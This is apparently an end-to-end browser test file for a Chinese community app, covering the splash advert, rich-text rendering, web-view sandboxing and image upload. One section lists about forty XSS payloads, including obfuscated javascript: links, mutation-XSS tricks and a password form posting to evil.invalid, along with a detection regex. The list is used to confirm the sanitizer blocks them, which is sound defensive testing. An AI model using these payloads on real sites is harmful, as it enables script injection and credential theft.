// The common pages in Chromium: the splash advert counts down and switches to the home tab, skips,
// and follows its link; the rich-text page shows the agreement and fetches nothing else; HTML
// handed in a query runs nothing under the app's content-security policy; a picture picked
// through the file input goes up to storage, shows in the grid and opens in the preview.
import type { Page } from 'playwright-core'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { placeholderPng } from '../server/src/services/screenshot.js'
import { startStack, type Stack, shownPage } from './harness.js'

let stack: Stack
beforeAll(async () => {
  stack = await startStack()
})
afterAll(() => stack?.close())

const top = shownPage
const ADVERT = 'pages/common/advert'
const HOME = 'pages/anti/index'

/** A fresh phone on the app's entry, the splash advert on top. */
async function launch(): Promise<{ page: Page; api: string[] }> {
  const { page } = await stack.phone()
  const api: string[] = []
  page.on('request', (r) => {
    const at = r.url().indexOf('/index.php/')
    if (at >= 0) api.push(r.url().slice(at + '/index.php/'.length))
  })
  await page.goto(`${stack.url}/`)
  await page.locator(top(ADVERT)).waitFor()
  return { page, api }
}

describe('the splash advert', () => {
  it('shows the advert from the storage origin, counts down from 5s and switches to the home tab', async () => {
    const { page } = await launch()
    const img = page.locator(`${top(ADVERT)} .advert__img`)
    await expect.poll(() => img.getAttribute('src')).toMatch(new RegExp(`^${stack.uploadsUrl}/`))
    // Every text the counter shows, as the page writes it.
    await page.evaluate(() => {
      const el = document.querySelector('.advert__count')!
      const seen = ((window as unknown as { __seen: string[] }).__seen = [el.textContent ?? ''])
      new MutationObserver(() => seen.push(el.textContent ?? '')).observe(el, { childList: true, characterData: true, subtree: true })
    })
    await page.locator(top(HOME)).waitFor({ timeout: 15000 })
    const seen = await page.evaluate(() => (window as unknown as { __seen: string[] }).__seen)
    expect([...new Set(seen)]).toEqual(['5s', '4s', '3s', '2s', '1s', '0s'].slice(['5s', '4s', '3s', '2s', '1s', '0s'].indexOf(seen[0])))
    expect(await page.locator(`.rt-page[data-route="${ADVERT}"]`).count()).toBe(0)
    await page.close()
  })

  it('switches at once on "跳过"', async () => {
    const { page } = await launch()
    await page.locator(`${top(ADVERT)} .advert__skip`).click()
    await page.locator(top(HOME)).waitFor({ timeout: 2000 })
    expect(await page.locator(`.rt-page[data-route="${ADVERT}"]`).count()).toBe(0)
    await page.close()
  })

  it('follows the link the admin command sets, while the countdown goes on', async () => {
    await stack.admin('advert', 'link=/pages/common/download')
    const { page } = await launch()
    await page.locator(`${top(ADVERT)} .advert__img`).click()
    await page
      .locator(`${top('pages/common/download')} .download__button`)
      .filter({ hasText: '下载APP' })
      .waitFor()
    await expect.poll(() => page.locator(`${top('pages/common/download')} .download__name`).textContent()).toBe('椿龄书院')
    // The countdown ends under it: the switch closes the download page and the splash.
    await page.locator(top(HOME)).waitFor({ timeout: 10000 })
    expect(await page.locator('.rt-page[data-route^="pages/common/"]').count()).toBe(0)
    await page.close()
  })
})

describe('the rich-text page', () => {
  it('shows the user agreement under its decoded title', async () => {
    const { page } = await launch()
    await stack.open(
      page,
      `pages/common/richText?title=${encodeURIComponent('用户协议')}&url=base/user/api/Config/agreement&param=agreement`,
    )
    const p = top('pages/common/richText')
    await page.locator(`${p} .kv-text-rich-text h3`).filter({ hasText: '椿龄书院用户协议' }).waitFor()
    expect(await page.locator(`${p} .rt-titlebar__title`).textContent()).toBe('用户协议')
    await page.close()
  })

  it('sends nothing for a path outside its content sources', async () => {
    const { page, api } = await launch()
    await stack.open(page, 'pages/common/richText?url=base/user/api/User/destory&param=msg')
    await page.waitForLoadState('networkidle')
    expect(api).not.toContain('base/user/api/User/destory')
    expect(await page.locator(`${top('pages/common/richText')} .kv-text-rich-text`).innerHTML()).toBe('')
    await page.close()
  })

  it('is served under a content-security policy', async () => {
    const { page } = await launch()
    const res = await page.goto(`${stack.url}/`)
    const csp = res?.headers()['content-security-policy'] ?? ''
    for (const d of ["script-src 'self'", "object-src 'none'", "base-uri 'none'"]) expect(csp).toContain(d)
    await page.close()
  })
})

// HTML anyone with a banner or push link can hand the rich-text page. A vector that got through
// would set window.__pwned, open a dialog, ask evil.invalid for something, or move the app.
const VECTORS: [string, string][] = [
  ['onerror', '<img src="https://pics.invalid/a.png" onerror="window.__pwned=1">'],
  ['onerror on a relative src', '<img src=x onerror=window.__pwned=1>'],
  [
    'handlers on text',
    '<p onclick="window.__pwned=1" onmouseover="window.__pwned=1" onfocus="window.__pwned=1" tabindex=1 autofocus>tap</p>',
  ],
  ['javascript: link', '<a href="javascript:window.__pwned=1">js</a>'],
  ['javascript: in mixed case after spaces', '<a href="  JaVaScRiPt:window.__pwned=1">js</a>'],
  ['javascript: in entities', '<a href="&#106;&#97;vascript&colon;window.__pwned=1">js</a>'],
  ['javascript: split by a tab', '<a href="java&#x09;script:window.__pwned=1">js</a>'],
  ['data: link', '<a href="data:text/html,<script>alert(1)</script>">data</a>'],
  [
    'data: pictures',
    '<img src="data:image/svg+xml,%3Csvg xmlns=%22http://www.w3.org/2000/svg%22 onload=%22alert(1)%22/%3E" data-flag="1"><img src="data:image/png;base64,iVBORw0KGgo=">',
  ],
  [
    'javascript: around a data-flag picture',
    '<a href="javascript:window.__pwned=1"><img src="https://pics.invalid/a.png" data-flag="1"></a>',
  ],
  ['svg onload', '<svg onload="window.__pwned=1"><circle r="40"/></svg>'],
  ['svg animate of href', '<svg><a><animate attributeName="href" values="javascript:window.__pwned=1"/><text y="20">x</text></a></svg>'],
  ['style inside svg', '<svg><style><img src=x onerror=window.__pwned=1></style></svg>'],
  ['math namespace confusion', '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=1">'],
  ['nested forms in math', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=window.__pwned=1>'],
  ['noscript', '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>">'],
  ['template', '<template><img src=x onerror="window.__pwned=1"></template>'],
  ['comment breakout', '<!--<img src="--><img src=x onerror=window.__pwned=1>-->'],
  ['cdata in svg', '<svg><![CDATA[><img src=x onerror=window.__pwned=1>]]></svg>'],
  ['xmp', '<xmp><img src=x onerror=window.__pwned=1></xmp>'],
  ['script', '<script>window.__pwned=1</script><script src="https://evil.invalid/x.js"></script>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>'],
  ['iframe and frame src', '<iframe src="https://evil.invalid/"></iframe><frameset><frame src="https://evil.invalid/">'],
  ['object and embed', '<object data="https://evil.invalid/x.swf"></object><embed src="https://evil.invalid/x.swf">'],
  ['base', '<base href="https://evil.invalid/"><a href="x">rel</a><img src="y.png">'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.invalid/">'],
  ['style sheet', '<style>@import url(https://evil.invalid/a.css); .rt-page{display:none}</style>'],
  [
    'linked sheet and prefetch',
    '<link rel="stylesheet" href="https://evil.invalid/x.css"><link rel="prefetch" href="https://evil.invalid/p">',
  ],
  ['fixed overlay', '<div style="position:fixed;inset:0;z-index:99999;background:red">overlay</div>'],
  [
    'style url()',
    '<p style="background-image:url(https://evil.invalid/t.gif);color:red">bg</p><p style="background-color:red;background:url(https://evil.invalid/u)">bg2</p>',
  ],
  [
    'style escapes',
    '<p style="color:red\\;position:fixed;top:0">e1</p><p style="width:expression(alert(1))">e2</p><p style="color:red;&#x70;osition:fixed">e3</p>',
  ],
  [
    'huge box pulled up by negative margins',
    '<div style="display:block;width:5000px;height:5000px;margin:-3000px;background-color:red">big</div>',
  ],
  [
    'form',
    '<form action="https://evil.invalid/steal"><input name="password" autofocus><button>go</button><button formaction="javascript:window.__pwned=1">go2</button></form>',
  ],
  [
    'textarea and select',
    '<textarea autofocus onfocus="window.__pwned=1">t</textarea><select onfocus="window.__pwned=1"><option>o</option></select>',
  ],
  ['details ontoggle', '<details open ontoggle="window.__pwned=1"><summary>s</summary>d</details>'],
  [
    'DOM clobbering and kit classes',
    '<img id="app" name="rq" src="https://pics.invalid/a.png"><a id="location" name="cn" href="https://pics.invalid/">clob</a><p class="van-overlay rt-page">kit</p>',
  ],
  [
    'a plain outside link with target and ping',
    '<a href="https://evil.invalid/" target="_blank" ping="https://evil.invalid/ping">blank</a>',
  ],
  ['protocol-relative addresses', '<a href="//evil.invalid/">pr</a><img src="//evil.invalid/a.png">'],
  [
    'srcset, video and audio',
    '<img srcset="https://evil.invalid/a.png 1x"><video src="https://evil.invalid/v.mp4" autoplay></video><audio src="https://evil.invalid/a.mp3" autoplay></audio>',
  ],
  ['a state-changing API path', '<a href="/index.php/base/user/api/User/destory">api</a><img src="/index.php/base/user/api/User/destory">'],
  ['a page path into the web view', '<a href="/pages/common/webview?url=javascript:window.__pwned=1">page</a>'],
]

describe('rich text in Chromium', () => {
  const RT = 'pages/common/richText'
  let page: Page
  const seen = { evil: [] as string[], dialogs: [] as string[], popups: 0 }
  beforeAll(async () => {
    const phone = await stack.phone()
    page = phone.page
    phone.context.on('page', () => void seen.popups++)
    page.on('request', (r) => {
      if (/evil\.invalid|destory/.test(r.url())) seen.evil.push(r.url())
    })
    page.on('dialog', (d) => {
      seen.dialogs.push(d.message())
      void d.dismiss()
    })
  })

  it.each(VECTORS)('%s runs nothing and moves nothing', async (_name, html) => {
    Object.assign(seen, { evil: [], dialogs: [], popups: 0 })
    await stack.open(page, `${RT}?html=${encodeURIComponent(`<p>正文</p>${html}`)}`)
    const box = page.locator(`${top(RT)} .kv-text-rich-text`)
    await box.waitFor({ state: 'attached' })
    const url = page.url()
    // Every element is activated as a tap would: links, buttons, summaries, pictures.
    const report = await page.evaluate(
      async (sel) => {
        const root = document.querySelector(sel)!
        const banned =
          /^(script|style|iframe|frame|frameset|svg|math|base|form|input|button|textarea|select|option|object|embed|meta|link|template|noscript|video|audio|details|xmp)$/i
        const bad: string[] = []
        for (const el of Array.from(root.querySelectorAll('*'))) {
          if (banned.test(el.tagName)) bad.push(el.tagName)
          for (const a of Array.from(el.attributes)) {
            if (/^on|^(id|name|class|srcdoc|srcset|formaction|target|ping|tabindex|autofocus)$/i.test(a.name)) bad.push(a.name)
            if ((a.name === 'href' || a.name === 'src') && !/^https?:\/\//.test(a.value)) bad.push(`${a.name}=${a.value}`)
            if (a.name === 'style' && /position|z-index|url\(|expression/i.test(a.value)) bad.push(a.value)
          }
        }
        for (const el of Array.from(root.querySelectorAll('*'))) (el as HTMLElement).click?.()
        await new Promise((r) => setTimeout(r, 400))
        // Nothing the HTML drew may reach over the title bar.
        const atTitle = document.elementFromPoint(195, 20)
        return {
          bad,
          pwned: (window as unknown as { __pwned?: unknown }).__pwned,
          coversTitle: !!atTitle && root.contains(atTitle),
          pages: Array.from(document.querySelectorAll('.rt-page')).map((p) => p.getAttribute('data-route')),
        }
      },
      `${top(RT)} .kv-text-rich-text`,
    )
    await page.waitForLoadState('networkidle')
    expect(report).toEqual({ bad: [], pwned: undefined, coversTitle: false, pages: [RT] })
    expect(seen).toEqual({ evil: [], dialogs: [], popups: 0 })
    expect(page.url()).toBe(url)
    expect(await box.locator('p').filter({ hasText: '正文' }).count()).toBe(1)
  })
})

describe('the web-view page', () => {
  const p = top('pages/common/webview')
  const webview = (url: string) => `/pages/common/webview?url=${encodeURIComponent(url)}`

  it('loads an http address opened from inside the app in a sandboxed frame with a bar until it loads, under its host', async () => {
    const { page } = await launch()
    await stack.open(page, `pages/common/webview?url=${encodeURIComponent('javascript:window.__pwned=1')}`)
    expect(await page.locator(`${p} iframe`).count()).toBe(0)
    const target = `${stack.uploadsUrl}/seed/advert.svg?a=1&b=2`
    await stack.jump(page, webview(target))
    const frame = page.locator(`${p} iframe`)
    expect(await frame.getAttribute('src')).toBe(target)
    expect(await frame.getAttribute('sandbox')).toContain('allow-scripts')
    await page.locator(`${p} .webview__progress`).waitFor({ state: 'detached' })
    expect(await page.locator(`${p} a.webview__open`).getAttribute('href')).toBe(target)
    // Whose page it is stays in sight above the frame.
    const strip = page.locator(`${p} [data-testid="webview-host"]`)
    expect(await strip.textContent()).toBe(new URL(target).host)
    const [bar, framed] = [await strip.boundingBox(), await frame.boundingBox()]
    expect(bar!.height).toBeGreaterThan(8)
    expect(framed!.y).toBeGreaterThanOrEqual(bar!.y + bar!.height - 0.5)
    expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined()
    await page.close()
  })

  it('opened first by its own address, frames no foreign site and offers it to the browser instead', async () => {
    const { page } = await launch()
    const foreign = `${stack.uploadsUrl}/seed/advert.svg`
    await stack.open(page, `pages/common/webview?url=${encodeURIComponent(foreign)}`)
    expect(await page.locator(`${p} iframe`).count()).toBe(0)
    expect(await page.locator(`${p} [data-testid="webview-host"]`).textContent()).toBe(new URL(foreign).host)
    expect(await page.locator(`${p} .webview__address`).textContent()).toBe(foreign)
    const offer = page.locator(`${p} a.webview__open`)
    expect([await offer.textContent(), await offer.getAttribute('href'), await offer.getAttribute('target')]).toEqual([
      '在浏览器中打开',
      foreign,
      '_blank',
    ])
    // A crafted address followed in the same tab is no different from a shared link.
    await page.evaluate((u) => void (location.hash = `#/pages/common/webview?url=${encodeURIComponent(u)}&again=1`), foreign)
    await page.locator(`${p} .webview__address`).waitFor()
    expect(await page.locator(`${p} iframe`).count()).toBe(0)
    await page.close()
  })

  it("frames the app's own origin without its origin, so the frame cannot lift the sandbox", async () => {
    const { page } = await launch()
    const own = `${stack.url}/#/pages/common/download`
    await stack.jump(page, webview(own))
    const frame = page.locator(`${p} iframe`)
    expect(await frame.getAttribute('src')).toBe(own)
    expect(await frame.getAttribute('sandbox')).not.toContain('allow-same-origin')
    // Inside, the app runs in an opaque origin: the member's keys in local storage are out of reach.
    const inner = page.frames().find((f) => f !== page.mainFrame())!
    await expect.poll(() => inner.evaluate(() => origin).catch(() => '')).toBe('null')
    await page.close()
  })
})

describe('the upload grid', () => {
  it('uploads picked pictures to storage, shows them in the grid and opens the preview on the tapped one', async () => {
    const { page } = await launch()
    const u = await stack.member({ mobile: '13900003001', nick_name: '传图的老刘' })
    await stack.signIn(page, u)
    await stack.open(page, 'pages/market/publish')
    const on = (sel: string) => page.locator(`${top('pages/market/publish')} ${sel}`)
    const tiles = on('.kv-image-images-upload__tile.is-picture')
    const png = placeholderPng(60, 40)
    for (const [i, file] of [
      { name: 'report.png', mimeType: 'image/png', buffer: png },
      { name: 'second.png', mimeType: 'image/png', buffer: placeholderPng(40, 60) },
    ].entries()) {
      const chooser = page.waitForEvent('filechooser')
      await on('.kv-image-images-upload__tile.is-add-image').click()
      await (await chooser).setFiles(file)
      await expect.poll(() => tiles.count()).toBe(i + 1)
      // "正在上传" and its mask are gone before the next tap.
      await page.locator('[data-testid="rt-mask"]').waitFor({ state: 'detached' })
    }
    const src = (await tiles.first().locator('img').getAttribute('src'))!
    expect(src).toMatch(new RegExp(`^${stack.uploadsUrl}/m/${u.userId}/\\d{8}/[0-9a-f]{32}/[A-Za-z0-9]{10}\\.png$`))
    const stored = await fetch(src)
    expect(stored.headers.get('x-content-type-options')).toBe('nosniff')
    expect(Buffer.from(await stored.arrayBuffer()).equals(png)).toBe(true)
    // The first preview of the run opens on the tapped picture, and its counter says so.
    const second = (await tiles.nth(1).locator('img').getAttribute('src'))!
    await tiles.nth(1).click()
    await page.locator(`.van-image-preview img[src="${second}"]`).waitFor()
    await expect.poll(() => page.locator('.van-image-preview__index').textContent()).toMatch(/^2\s*\/\s*2$/)
    await page.locator('.van-image-preview img').nth(1).tap()
    await page.locator('.van-image-preview').waitFor({ state: 'hidden' })
    // And so does a later one.
    await tiles.first().click()
    await expect.poll(() => page.locator('.van-image-preview__index').textContent()).toMatch(/^1\s*\/\s*2$/)
    await page.close()
  })
})

describe('the back key over an overlay', () => {
  it('closes the preview and then the category picker of the publish page, keeping the draft, before it goes back', async () => {
    const { page } = await launch()
    await stack.signIn(page, await stack.member({ mobile: '13900003002', nick_name: '写草稿的老周' }))
    await page.locator(`${top(ADVERT)} .advert__skip`).click()
    await page.locator(top(HOME)).waitFor()
    await stack.jump(page, '/pages/market/publish')
    const on = (sel: string) => page.locator(`${top('pages/market/publish')} ${sel}`)
    await on('.page-market-publish__text').fill('今天去公园打了太极')
    const chooser = page.waitForEvent('filechooser')
    await on('.kv-image-images-upload__tile.is-add-image').click()
    await (await chooser).setFiles({ name: 'park.png', mimeType: 'image/png', buffer: placeholderPng(40, 40) })
    await on('.kv-image-images-upload__tile.is-picture').waitFor()
    await page.locator('[data-testid="rt-mask"]').waitFor({ state: 'detached' })

    await on('.kv-image-images-upload__tile.is-picture').click()
    await page.locator('.van-image-preview').waitFor()
    await page.keyboard.press('Escape')
    await page.locator('.van-image-preview').waitFor({ state: 'hidden' })
    await on('.page-market-publish__row').click()
    await page.locator('.zq-market-cate-picker').waitFor()
    await page.goBack({ waitUntil: 'commit' }).catch(() => null)
    await page.locator('.zq-market-cate-picker').waitFor({ state: 'detached' })

    expect(await on('.page-market-publish__text').inputValue()).toBe('今天去公园打了太极')
    expect(await on('.kv-image-images-upload__tile.is-picture').count()).toBe(1)
    await page.keyboard.press('Escape')
    await page.locator(top(HOME)).waitFor()
    await page.close()
  })
})
